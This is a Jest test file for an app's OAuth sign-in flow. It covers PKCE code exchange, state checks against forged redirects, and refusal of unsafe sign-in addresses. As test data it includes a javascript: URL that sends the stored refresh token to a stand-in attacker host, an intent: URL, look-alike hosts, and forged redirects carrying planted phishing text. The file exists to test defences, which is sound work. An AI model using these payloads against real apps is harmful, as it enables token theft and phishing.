/*
 * Runs `startOAuth` and `randomState` with the service calls and the browser window mocked, while
 * query parsing, the address check and PKCE stay real. `redirectsWith` plays the window: it offers
 * redirect addresses to the callback that `startOAuth` passes in, and that callback decides which
 * one ends the attempt. The cases cover the code exchange, the direct token pair, redirects with a
 * wrong state, refused sign-in addresses and the make-up of the state value.
 */
import { ApiError, authApi } from '../api';
import { openAuthSession } from '../platform/authSession';
import { giveRandomWords } from '../../test/testRandom';
import { randomState, startOAuth } from './oauth';
import { codeChallenge } from './pkce';

// The real client module is spread in because `ApiError` and `API_BASE` are needed as they are;
// just the two OAuth calls are faked.
jest.mock('../api', () => ({
  ...jest.requireActual('../api/client'),
  authApi: { oauthUrl: jest.fn(), oauthToken: jest.fn() },
}));
// `queryParams` stays real, so the state comparison and the decoding of tokens are tested together
// with the flow.
jest.mock('../platform/authSession', () => ({
  ...jest.requireActual('../platform/queryParams'),
  openAuthSession: jest.fn(),
  redirectUrl: () => 'tavolux://oauth/callback',
}));

const oauthUrl = jest.mocked(authApi.oauthUrl);
const oauthToken = jest.mocked(authApi.oauthToken);
const session = jest.mocked(openAuthSession);

/**
 * The `state=s` in this address plays no part: the tests take the state from the arguments of the
 * `oauthUrl` call.
 */
const SIGN_IN_PAGE = 'https://api.tavolux.app/oauth/google/authorize?state=s';

/** The state sent with the address request of the current attempt. */
const sentState = () => oauthUrl.mock.calls[0][1];

/**
 * The window reaches the redirect address with each query in turn, as the adapter does: the
 * first redirect the attempt takes ends it; when it takes none, the user closes the window.
 */
function redirectsWith(...queries: ((state: string) => string)[]) {
  session.mockImplementation(async (_url, _redirect, accept) => {
    for (const query of queries) {
      const url = `tavolux://oauth/callback${query(sentState())}`;
      // `accept` is the callback from `startOAuth`; a false answer moves on to the next query, as
      // a window left open would.
      if (accept(url)) return { type: 'success', url };
    }
    return { type: 'cancel' };
  });
}

/**
 * Written out instead of imported from `./oauth`, so a change of wording there makes these tests
 * fail.
 */
const FAILED = 'Sign-in failed. Please try again.';
const CANCELLED = 'Sign-in was cancelled.';

beforeEach(() => {
  // Clears recorded calls too, which `sentState` depends on: it reads the first recorded call. The
  // answers set below describe a working service, and a test overrides the one it wants to break.
  jest.resetAllMocks();
  oauthUrl.mockResolvedValue({ data: { url: SIGN_IN_PAGE } });
  oauthToken.mockResolvedValue({
    data: { tokens: { access_token: 'A2', refresh_token: 'R2' } },
  });
});

// Takes the spies on `Date.now` and `Math.random` off again, so a frozen clock does not leak into
// the next test.
afterEach(() => jest.restoreAllMocks());

test("a redirect with a code is traded, with this attempt's verifier, for the session", async () => {
  redirectsWith((state) => `?code=C0DE&state=${state}`);
  await expect(startOAuth('google')).resolves.toEqual({
    access_token: 'A2',
    refresh_token: 'R2',
    provider: 'google',
  });
  expect(session).toHaveBeenCalledWith(
    SIGN_IN_PAGE,
    'tavolux://oauth/callback',
    expect.any(Function),
  );
  // The skipped middle element is the state, which `redirectsWith` has already used.
  const [provider, , challenge] = oauthUrl.mock.calls[0];
  const [code, verifier, redirect] = oauthToken.mock.calls[0];
  expect(provider).toBe('google');
  expect([code, redirect]).toEqual(['C0DE', 'tavolux://oauth/callback']);
  // The length range and characters that PKCE allows for a verifier.
  expect(verifier).toMatch(/^[A-Za-z0-9_-]{43,128}$/);
  // Ties the two requests together: the challenge sent first must come from the verifier sent with
  // the code, or the service could not match them.
  expect(challenge).toBe(await codeChallenge(verifier));
});

test('each attempt has a verifier of its own', async () => {
  redirectsWith((state) => `?code=C&state=${state}`);
  await startOAuth('google');
  // Without this `sentState` would still return the first attempt's state, and the second attempt
  // would ignore its own redirect.
  oauthUrl.mockClear();
  await startOAuth('google');
  const [first, second] = oauthToken.mock.calls.map((call) => call[1]);
  expect(first).not.toBe(second);
});

test('a redirect with both tokens and the sent state, from a service without codes, still signs in', async () => {
  // The empty `error=` must not count as an error, and `%2B` must arrive as a plus sign: `A%2B1`
  // becomes `A+1`.
  redirectsWith((state) => `?error=&access_token=A%2B1&refresh_token=R&state=${state}`);
  await expect(startOAuth('facebook')).resolves.toEqual({
    access_token: 'A+1',
    refresh_token: 'R',
    provider: 'facebook',
  });
  expect(oauthToken).not.toHaveBeenCalled();
});

test.each([
  ['an error', (s: string) => `?error=access_denied&state=${s}`, 'access_denied'],
  [
    'an error beside a code',
    (s: string) => `?error=server_error&code=C&state=${s}`,
    'server_error',
  ],
  ['only one token', (s: string) => `?access_token=A&state=${s}`, FAILED],
  ['an empty token', (s: string) => `?access_token=A&refresh_token=&state=${s}`, FAILED],
  ['neither code nor tokens', (s: string) => `?state=${s}`, FAILED],
])('a redirect of this attempt with %s fails with its own text', async (_case, query, message) => {
  redirectsWith(query);
  await expect(startOAuth('facebook')).rejects.toThrow(message);
  // Holds for the row with a code as well: the error is looked at first, so the code beside it is
  // never traded.
  expect(oauthToken).not.toHaveBeenCalled();
});

/**
 * Redirects that do not carry this attempt's state. Both tests below run through the whole list:
 * one lets the genuine redirect follow, the other closes the window.
 */
const forgeries: [string, (state: string) => string][] = [
  ['an error and no state', () => '?error=Your+account+is+locked.+Call+0800-555'],
  ['an error and another state', () => '?error=Call+0800-555&state=other'],
  ['a code and no state', () => '?code=EVIL'],
  ['a code and another state', () => '?code=EVIL&state=other'],
  ['tokens and no state', () => '?access_token=A&refresh_token=R'],
  ['tokens and another state', () => '?access_token=A&refresh_token=R&state=other'],
  ['no query at all', () => ''],
];

test.each(forgeries)(
  'a redirect with %s is ignored: the attempt waits on and signs in with its own',
  async (_case, forged) => {
    // The forged address is offered first; `accept` refuses it and the loop goes on to the genuine
    // one.
    redirectsWith(forged, (state) => `?code=C0DE&state=${state}`);
    await expect(startOAuth('google')).resolves.toMatchObject({ access_token: 'A2' });
    expect(oauthToken).toHaveBeenCalledTimes(1);
    // One exchange, and with the genuine code, shows that `EVIL` was never sent.
    expect(oauthToken.mock.calls[0][0]).toBe('C0DE');
  },
);

test.each(forgeries)(
  'a redirect with %s shows nothing of it when the window then closes',
  async (_case, forged) => {
    redirectsWith(forged);
    // The plain cancellation text is expected, so a message planted in a forged `error` does not
    // reach the user.
    await expect(startOAuth('google')).rejects.toThrow(CANCELLED);
    expect(oauthToken).not.toHaveBeenCalled();
  },
);

test('a refused code exchange is raised unchanged', async () => {
  const failure = new ApiError(400, {
    code: 'invalid_grant',
    message: 'This sign-in has expired.',
  });
  oauthToken.mockRejectedValue(failure);
  redirectsWith((state) => `?code=C&state=${state}`);
  // `toBe` asks for the same object, so the status and code of the `ApiError` remain available to
  // the caller.
  await expect(startOAuth('google')).rejects.toBe(failure);
});

test.each([
  ['no data', null],
  ['no tokens', { data: { user: {} } }],
  ['an empty token', { data: { tokens: { access_token: '', refresh_token: 'R' } } }],
  ['tokens that are not texts', { data: { tokens: { access_token: 1, refresh_token: 2 } } }],
])('a code exchange answered with %s fails', async (_case, answer) => {
  // The cast is needed because these answers break the declared type on purpose.
  oauthToken.mockResolvedValue(answer as Awaited<ReturnType<typeof authApi.oauthToken>>);
  redirectsWith((state) => `?code=C&state=${state}`);
  await expect(startOAuth('google')).rejects.toThrow(FAILED);
});

test('a window that ends any other way is a cancellation', async () => {
  // Answers without calling `accept`, as when the window is closed before any redirect.
  session.mockResolvedValue({ type: 'cancel' });
  await expect(startOAuth('google')).rejects.toThrow(CANCELLED);
});

test('a failed address request is raised unchanged and opens no window', async () => {
  const failure = new ApiError(422, { message: 'Unknown provider' });
  oauthUrl.mockRejectedValue(failure);
  // `startOAuth` takes any text as provider and leaves it to the service to refuse an unknown one.
  await expect(startOAuth('myspace')).rejects.toBe(failure);
  expect(session).not.toHaveBeenCalled();
});

test('an answer without an address fails without opening a window', async () => {
  // A missing address fails before the address check, hence the general text and not the one for a
  // refused link.
  oauthUrl.mockResolvedValue({ data: {} });
  await expect(startOAuth('google')).rejects.toThrow(FAILED);
  expect(session).not.toHaveBeenCalled();
});

// Addresses the service might answer with that must not reach the window. The look-alike merely
// begins with the service's host name, and the last row has the right host but the wrong scheme.
test.each([
  ['javascript:', 'javascript:fetch("//evil.example?"+localStorage.tvx_refresh_token)'],
  ['intent:', 'intent://login#Intent;package=com.evil;end'],
  ['another host', 'https://evil.example/oauth/google/authorize'],
  ['a look-alike host', 'https://api.tavolux.app.evil.example/oauth'],
  ['http on the service host', 'http://api.tavolux.app/oauth/google/authorize'],
])('a sign-in address on %s is never opened', async (_case, url) => {
  oauthUrl.mockResolvedValue({ data: { url } });
  await expect(startOAuth('google')).rejects.toThrow("This link can't be opened.");
  expect(session).not.toHaveBeenCalled();
});

// 2026-01-01T00:00:00Z is "mjuohs00" in base 36.
test.each([
  ['halves and quarters', [0x80000000, 0, 0x40000000, 0], 'i' + 'mjuohs00' + '9'],
  ['zeros, which have no digits', [0, 0, 0, 0], 'mjuohs00'],
  [
    'the largest numbers, the last cut to eight digits',
    [0xffffffff, 0xffffffff, 0xffffffff, 0xffffffff],
    'zzzzzzzzzza' + 'mjuohs00' + 'zzzzzzzz',
  ],
  ['the smallest number, its leading zeros kept', [0, 0, 0, 1], 'mjuohs00' + '00000000'],
])('a state value is random digits, the clock, random digits: %s', (_case, words, expected) => {
  // Two words make one random number. In the first row 0x80000000 gives 0.5, which is `0.i` in
  // base 36 (18 of 36), and 0x40000000 gives 0.25, which is `0.9`. Cutting off `0.` leaves `i` and
  // `9` around the clock. Zero prints as `0`, so nothing is left of it.
  giveRandomWords(...words);
  // Freezes the clock, since its base-36 form is the middle part of the expected value.
  jest.spyOn(Date, 'now').mockReturnValue(Date.UTC(2026, 0, 1));
  expect(randomState()).toBe(expected);
});

test('state values are base-36 text, differ between attempts and never use Math.random', () => {
  const mathRandom = jest.spyOn(Math, 'random');
  const values = Array.from({ length: 50 }, randomState);
  // The clock alone fills eight digits, so a length of at least twelve requires random digits as
  // well.
  values.forEach((value) => expect(value).toMatch(/^[0-9a-z]{12,}$/));
  expect(new Set(values).size).toBe(values.length);
  expect(mathRandom).not.toHaveBeenCalled();
});
